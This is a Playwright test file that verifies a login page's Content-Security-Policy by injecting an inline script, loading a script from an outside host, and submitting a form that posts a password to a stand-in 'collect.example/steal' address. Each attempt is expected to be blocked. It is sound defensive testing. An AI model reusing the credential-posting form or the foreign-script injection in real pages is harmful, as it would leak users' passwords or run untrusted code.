/*
 * Opens the login page in a browser, provokes actions that the page's policy has to block, and
 * reads back which directive blocked them. Both tests take the same path: wait for the sign-in
 * form, run code inside the page that records violation events while it injects elements, then
 * compare the recorded directives with the expected list. The collected problems must still be
 * empty at the end, although violations were provoked on purpose.
 */
import { expect, test, watchedPage } from './fixtures.ts';

test('the app runs under its Content-Security-Policy, which refuses scripts from elsewhere', async ({
  context,
  backend: _backend,
}) => {
  const { page, problems } = await watchedPage(context, /Content Security Policy/);
  await page.goto('/login');
  await expect(page.getByTestId('sign-in-form')).toBeVisible();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The app's own origin, and the one inline script of index.html by its hash (the start screens' preload hints).
  expect(policy).toMatch(/script-src 'self' 'sha256-[\w+/]+=*';/);

  const refused = await page.evaluate(
    () =>
      new Promise<string[]>((resolve) => {
        const seen: string[] = [];
        // Registered before the scripts are added, since an event fired without a listener is
        // lost.
        document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
        const inline = document.createElement('script');
        inline.textContent = 'window.injected = true';
        document.body.append(inline);
        const foreign = document.createElement('script');
        foreign.src = 'https://scripts.example/x.js';
        document.body.append(foreign);
        // Violation events arrive asynchronously, so the list is handed back after a short wait.
        setTimeout(() => resolve(seen), 300);
      }),
  );
  // One entry for the inline script and one for the foreign one. Script elements report
  // script-src-elem even where the policy only states script-src, its fallback.
  expect(refused).toEqual(['script-src-elem', 'script-src-elem']);
  expect(await page.evaluate(() => (window as { injected?: boolean }).injected)).toBeUndefined();
  expect(problems).toEqual([]);
});

test('the policy lets no form send its data off the app', async ({ context, backend: _backend }) => {
  const { page, problems } = await watchedPage(context, /Content Security Policy/);
  await page.goto('/login');
  await expect(page.getByTestId('sign-in-form')).toBeVisible();

  const refused = await page.evaluate(
    () =>
      new Promise<string[]>((resolve) => {
        const seen: string[] = [];
        document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
        const form = document.createElement('form');
        form.method = 'post';
        form.action = 'https://collect.example/steal';
        const field = document.createElement('input');
        field.name = 'password';
        field.value = 'Demo@1234';
        form.append(field);
        document.body.append(form);
        // A scripted submit() skips validation and the submit event, so no handler in the page can
        // stop it first.
        form.submit();
        setTimeout(() => resolve(seen), 500);
      }),
  );
  expect(refused).toEqual(['form-action']);
  expect(problems).toEqual([]);
});
